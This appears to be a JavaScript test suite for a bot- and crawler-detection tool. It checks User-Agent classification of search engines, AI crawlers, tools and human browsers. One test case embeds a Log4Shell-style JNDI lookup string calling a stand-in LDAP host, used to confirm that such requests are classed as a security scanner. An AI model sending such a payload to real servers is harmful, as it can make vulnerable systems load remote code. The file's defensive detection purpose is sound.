'use strict';
// The crawler table: patterns spelt out as literal tokens, no token that a person's request
// holds, every crawler of the package still recognised, and crawlers whose pattern was set
// aside recognised by the rest of the table. Verdicts come from the compiled hardware graph
// (verdict.js), the same precedence the default data ships.

const test = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const path = require('node:path');
const { literalPieces } = require('../../tools/knowledge/crawlers/literals');
const { build, format, patternTokens } = require('../../tools/knowledge/crawlers/make-crawlers');
const { humanHit, humanUserAgents } = require('../../tools/knowledge/crawlers/human');
const { crawlerRules, peopleRules, heldOutPatterns, CATEGORIES } = require('../../tools/knowledge/crawlers');
const { crawlerVerdict } = require('../../tools/knowledge/crawlers/verdict');
const generic = require('../../tools/knowledge/crawlers/generic');
const { MIN_PAYLOAD } = require('../../tools/knowledge/crawlers/make-crawlers');

const packageList = JSON.parse(fs.readFileSync(
  path.join(path.dirname(require.resolve('crawler-user-agents')), 'crawler-user-agents.json'), 'utf8'));
const table = require('../../tools/knowledge/crawlers/crawlers.json');
const allRules = crawlerRules();
let shipped = null;
const verdict = (ua) => (shipped || (shipped = crawlerVerdict()))(ua);

test('patterns become the literal texts they match', () => {
  const cases = [
    // pattern, spellings per piece of each top-level alternative
    ['[wW]get', [[['wget', 'Wget']]]],
    ['(a|b)cdef', [[['acdef', 'bcdef']]]],
    ['Ahrefs(Bot|SiteAudit)', [[['AhrefsBot', 'AhrefsSiteAudit']]]],
    ['^curl', [[['curl']]]],
    ['SSL Labs$', [[['SSL Labs']]]],
    ['Googlebot\\/', [[['Googlebot/']]]],
    ['(^| )sentry\\/', [[['sentry/', ' sentry/']]]],
    ['Fo?o', [[['Fo', 'Foo']]]],
    ['Bot{2}', [[['Bott']]]],
    ['Automaton|Newsify Feed Fetcher', [[['Automaton']], [['Newsify Feed Fetcher']]]],
    // What cannot be spelt out splits the pattern into the pieces a match must hold.
    ['ContextualBot[\\s\\S]*outcomes\\.net', [[['ContextualBot'], ['outcomes.net']]]],
    ['AdsBot-Google([^-]|$)', [[['AdsBot-Google']]]],
    ['BlogTraffic\\/\\d\\.\\d+ Feed', [[['BlogTraffic/'], ['.'], [' Feed']]]],
    ['x[a-z]yz', [[['x'], ['yz']]]],
    ['ab.cd', [[['ab'], ['cd']]]],
  ];
  for (const [pattern, want] of cases) {
    const got = literalPieces(pattern).map((alt) => alt.map((p) => p.spellings));
    assert.deepEqual(got, want, pattern);
  }
  // More than 16 spellings: the piece is given up, not cut short.
  const wide = literalPieces('[ab][cd][ef][gh][ij]');
  assert.equal(wide[0][0].tooMany, true);
  assert.deepEqual(patternTokens('[ab][cd][ef][gh][ij]').tokens, []);
  // A token holding another token of its rule adds nothing; the longest piece is kept.
  assert.deepEqual(patternTokens('(^| )sentry\\/').tokens, ['sentry/']);
  assert.deepEqual(patternTokens('Current[\\s\\S]*RSS Reader').tokens, ['RSS Reader']);
});

test('the committed table is what the generator writes from the pinned package', () => {
  const { table: fresh } = build({ log: () => {} });
  const file = fs.readFileSync(path.join(__dirname, '../../tools/knowledge/crawlers/crawlers.json'), 'utf8');
  assert.equal(format(fresh), file, 'run node tools/knowledge/crawlers/make-crawlers.js');
  assert.match(table.source, /^crawler-user-agents \d+\.\d+\.\d+ \(MIT\)$/);
});

test('no token of any rule is too short or occurs in a human request', () => {
  const faults = [];
  for (const r of allRules) {
    for (const t of r.tokens) {
      if (t.length < (r.tier === 'payload' ? MIN_PAYLOAD : 4)) faults.push(`${r.tier} ${r.name}: ${JSON.stringify(t)} is short`);
      const hit = humanHit(t);
      if (hit) faults.push(`${r.tier} ${r.name}: ${JSON.stringify(t)} in ${hit.set}: ${hit.text}`);
    }
  }
  assert.deepEqual(faults, []);
  assert.deepEqual([...new Set(allRules.map((r) => r.tier))], ['named', 'ai', 'tool', 'payload', 'generic']);
  for (const r of allRules) assert.equal(r.name === null, r.tier === 'generic' || r.tier === 'payload', JSON.stringify(r));
  for (const r of allRules) assert.ok(CATEGORIES.includes(r.category), `${r.name}: ${r.category}`);
});

test('people whose devices, browsers or apps carry crawler-like words stay human', () => {
  const android = (model, tail = 'Chrome/120.0.0.0 Mobile Safari/537.36') =>
    `Mozilla/5.0 (Linux; Android 11; ${model}) AppleWebKit/537.36 (KHTML, like Gecko) ${tail}`;
  const people = [
    android('CUBOT X30'), android('Cubot Note 20'), android('ID bot 53'), android('C Bot Tab 100'),
    android('RobotPad-A1'), android('M_bot_tab_1150'), android('XBot Junior'), android('Spider_A10 Build/PPR1'),
    android('2K Smart Monitor'), android('Forward Ruby'), android('MTN Sm@rt L840'),
    android('SM-A546B', 'SamsungBrowser/25.0 Chrome/121.0.0.0 Mobile Safari/537.36'),
    android('K', 'Chrome/150.0.0.0 Mobile Safari/537.36 (Ecosia android@150.0.0.0)'),
    android('V1990A', 'Chrome/70.0.3538.80 Mobile Safari/537.36 SogouMobileBrowser/5.28.8'),
    'Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.4 Safari/605.1.15 Fluid/2.1.4',
    // The Silk browser, whose token an old crawler's pattern "^Silk\/" would claim.
    'Mozilla/5.0 (Linux; Android 9; KFTRWI) AppleWebKit/537.36 (KHTML, like Gecko) Silk/124.4.1 like Chrome/124.0.6367.219 Safari/537.36',
    // A WebView on the Android build a scraper's pattern names.
    'Mozilla/5.0 (Linux; Android 15; CPH2557 Build/AP3A.240617.008; wv) AppleWebKit/537.36 (KHTML, like Gecko) Version/4.0 Chrome/142.0.7444.142 Mobile Safari/537.36 Instagram 406.0.0.58.159 Android (35/15; 480dpi; 1080x2400; OPPO; CPH2557; OP573DL1; mt6833; en_MY; 822918295)',
    'Mozilla/4.0 (compatible; MSIE 8.0; Windows NT 6.1; Trident/4.0; SLCC2; .NET CLR 2.0.50727; .NET CLR 3.5.30729; Media Center PC 6.0)',
    'Mozilla/5.0 (iPhone; CPU iPhone OS 17_4 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Mobile/15E148 [FBAN/FBIOS;FBAV/450.0.0.38.108;FBDV/iPhone14,5;FBMD/iPhone;FBSN/iOS;FBSV/17.4;FBLC/en_US]',
    'Mozilla/5.0 (iPhone; CPU iPhone OS 17_4 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) GSA/312.0.622491077 Mobile/15E148 Safari/604.1',
    'Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) discord/1.0.9035 Chrome/120.0.6099.291 Electron/28.2.10 Safari/537.36',
    // The HTTP stacks of apps on people's phones.
    'okhttp/4.12.0', 'Dalvik/2.1.0 (Linux; U; Android 13; SM-A546B Build/TP1A.220624.014)',
    'MyApp/3.2 CFNetwork/1494.0.7 Darwin/23.4.0', 'Dart/3.3 (dart:io)',
  ];
  const called = people.filter((ua) => verdict(ua).isCrawler);
  assert.deepEqual(called, []);
  // And every human reference request the tokens are checked against.
  assert.deepEqual(humanUserAgents().filter((ua) => verdict(ua).isCrawler), []);
});

test('crawlers are named by the most specific rule, with what they are for', () => {
  const cases = [
    // request, CrawlerName, CrawlerCategory
    ['Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)', 'Googlebot', 'Search engine'],
    ['Mozilla/5.0 (Linux; Android 5.0; SM-G900P Build/LRX21T) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/99.0.4844.84 Mobile Safari/537.36 (compatible; AdsBot-Google-Mobile; +http://www.google.com/mobile/adsbot.html)', 'AdsBot-Google-Mobile', 'Other'],
    ['curl/8.5.0', 'curl', 'Library or tool'],
    ['Wget/1.21.4', 'Wget', 'Library or tool'],
    ['Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) HeadlessChrome/120.0.0.0 Safari/537.36', 'HeadlessChrome', 'Headless browser'],
    ['PostmanRuntime/7.36.0', 'PostmanRuntime', 'Library or tool'],
    ['Deno/1.40.0', 'Deno', 'Library or tool'],
    ['undici', 'undici', 'Library or tool'],
    ['grpc-java-okhttp/1.57.2', 'gRPC', 'Library or tool'],
    ['Mozilla/5.0 (compatible; Zorgbot/0.3)', 'Unknown', 'Other'],
    ['ExampleFetcher/1.0', 'Unknown', 'Other'],
    ['Mozilla/5.0 (compatible; Quux/1.0; +https://quux.example/about)', 'Unknown', 'Other'],
    // Nothing of a person's software: automated, known by no name.
    ['Quuxlet/0.9', 'Unknown', 'Other'],
    // A browser's User-Agent carrying an attack is automated whatever it claims.
    ['Mozilla/5.0 (Windows NT 10.0; Win64; x64) ${jndi:ldap://192.0.2.1:1389/a}', 'Unknown', 'Security scanner'],
  ];
  const got = cases.map(([ua]) => { const v = verdict(ua); return [ua, v.isCrawler ? v.name : 'human', v.category]; });
  assert.deepEqual(got, cases);
});

test('the AI crawlers and assistants take an AI category, search engines and previews do not', () => {
  const byName = new Map(allRules.map((r) => [r.name, r.category]));
  const want = {
    GPTBot: 'AI crawler', ClaudeBot: 'AI crawler', Bytespider: 'AI crawler', CCBot: 'AI crawler', 'meta-externalagent': 'AI crawler',
    Amazonbot: 'AI crawler', PerplexityBot: 'AI search', 'ChatGPT-User': 'AI assistant', 'Claude-User': 'AI assistant',
    'Perplexity-User': 'AI assistant', Googlebot: 'Search engine', bingbot: 'Search engine', facebookexternalhit: 'Link preview',
    curl: 'Library or tool',
  };
  const got = {};
  for (const n of Object.keys(want)) got[n] = byName.get(n);
  assert.deepEqual(got, want);
  // The list's tokens that name no request, or an ordinary word, make no rule of their own.
  assert.ok(!allRules.some((r) => r.tier === 'ai' && ['Google-Extended', 'Code', 'Cursor', 'Spider'].includes(r.name)));
});

test('the committed AI list is what its generator writes from ai.robots.txt', (t) => {
  const aiDir = process.env.QVX_AI_ROBOTS_DIR || path.join(__dirname, '..', '..', '..', 'shared', 'data', 'ai-robots');
  if (!fs.existsSync(path.join(aiDir, 'robots.json'))) { t.skip(`no ai.robots.txt list at ${aiDir}`); return; }
  const { build: buildAi, format: formatAi } = require('../../tools/knowledge/crawlers/make-ai-robots');
  const file = fs.readFileSync(path.join(__dirname, '../../tools/knowledge/crawlers/ai-robots.json'), 'utf8');
  assert.equal(formatAi(buildAi(aiDir)), file, 'run node tools/knowledge/crawlers/make-ai-robots.js');
});

test('people\'s software of every era is human: the rule of no known word fires only when nothing names one', () => {
  const rules = peopleRules();
  for (const r of rules) assert.ok(r.name && r.reason && r.tokens.length, JSON.stringify(r));
  const people = [
    'IBrowse/2.4 (AmigaOS 3.9; 68K)', 'AWeb/3.4 (AmigaOS 3.1)', 'Voyager/3.3 (AmigaOS 3.9)',
    'Lynx/2.8.9rel.1 libwww-FM/2.14 SSL-MM/1.4.1 OpenSSL/1.1.1d', 'Links (2.21; Linux 5.10.0 x86_64; GNU C 10.2; text)', 'w3m/0.5.3+git20230121',
    'DoCoMo/2.0 N905i(c100;TB;W24H16)', 'KDDI-SA31 UP.Browser/6.2.0.7.3.129 (GUI) MMP/2.0', 'SonyEricssonK750i/R1CA Browser/SEMC-Browser/4.2 Profile/MIDP-2.0 Configuration/CLDC-1.1',
    'Microsoft Office/16.0 (Windows NT 10.0; Microsoft Outlook 16.0.4266; Pro)', 'Podcasts/1520.2 CFNetwork/1220.1 Darwin/20.3.0',
    'VLC/3.0.18 LibVLC/3.0.18', 'Roku/DVP-9.10 (519.10E04111A)',
  ];
  assert.deepEqual(people.filter((ua) => verdict(ua).isCrawler), []);
});

test('every crawler of the package is recognised, but those read as people', () => {
  const left = new Map(table.leftOut.map((r) => [r.pattern, r]));
  const missed = [];
  for (const entry of packageList) {
    for (const ua of entry.instances || []) {
      const found = verdict(ua).isCrawler;
      const l = left.get(entry.pattern);
      if (l && l.human) assert.equal(found, false, `${entry.pattern} is read as people: ${ua}`);
      else if (!found) missed.push(`${entry.pattern}: ${ua}`);
    }
  }
  // Patterns with no usable token ("Viber", "ds9") are still automated: nothing in their
  // requests names a person's software.
  assert.deepEqual(missed, []);
});

test('crawlers whose patterns are held out are recognised by the rest of the table', () => {
  const held = heldOutPatterns(20);
  assert.deepEqual(heldOutPatterns(20), held);
  assert.equal(heldOutPatterns(0).size, 0);
  assert.equal(heldOutPatterns(100).size, table.rules.length + table.leftOut.filter((r) => !r.human).length);
  for (const p of heldOutPatterns(10)) assert.ok(held.has(p));
  assert.ok(held.size > 0.15 * table.rules.length && held.size < 0.25 * table.rules.length, `${held.size}`);

  const rules = crawlerRules({ excludePatterns: held });
  assert.ok(rules.every((r) => !held.has(r.pattern)));
  // One rule per token, whatever is excluded; a tool takes over its named rule's token.
  for (const set of [allRules, rules]) {
    const tokens = set.flatMap((r) => r.tokens);
    assert.equal(new Set(tokens).size, tokens.length);
  }
  const toolTokens = new Set(generic.filter((r) => r.tier === 'tool').flatMap((r) => r.tokens));
  let takenOver = 0;
  for (const r of allRules) {
    if (r.tier !== 'named' || !held.has(r.pattern)) continue;
    for (const t of r.tokens.filter((x) => toolTokens.has(x))) {
      assert.equal(rules.find((x) => x.tokens.includes(t)).tier, 'tool', t);
      takenOver++;
    }
  }
  assert.ok(takenOver > 0);
  const heldOut = crawlerVerdict({ excludePatterns: held });
  let n = 0;
  let found = 0;
  for (const entry of packageList) {
    if (!held.has(entry.pattern)) continue;
    for (const ua of entry.instances || []) {
      n++;
      if (heldOut(ua).isCrawler) found++;
    }
  }
  const share = found / n;
  console.log(`held-out crawlers recognised: ${found} of ${n} (${(100 * share).toFixed(1)}%) from ${held.size} patterns`);
  // The target: 95 %. Crawlers whose User-Agent is a browser's with a product name added
  // ("... Safari/537.36 DareBoost") can only be recognised by that name, see docs/crawlers.md.
  assert.ok(share >= 0.95, `${(100 * share).toFixed(1)}%`);
});
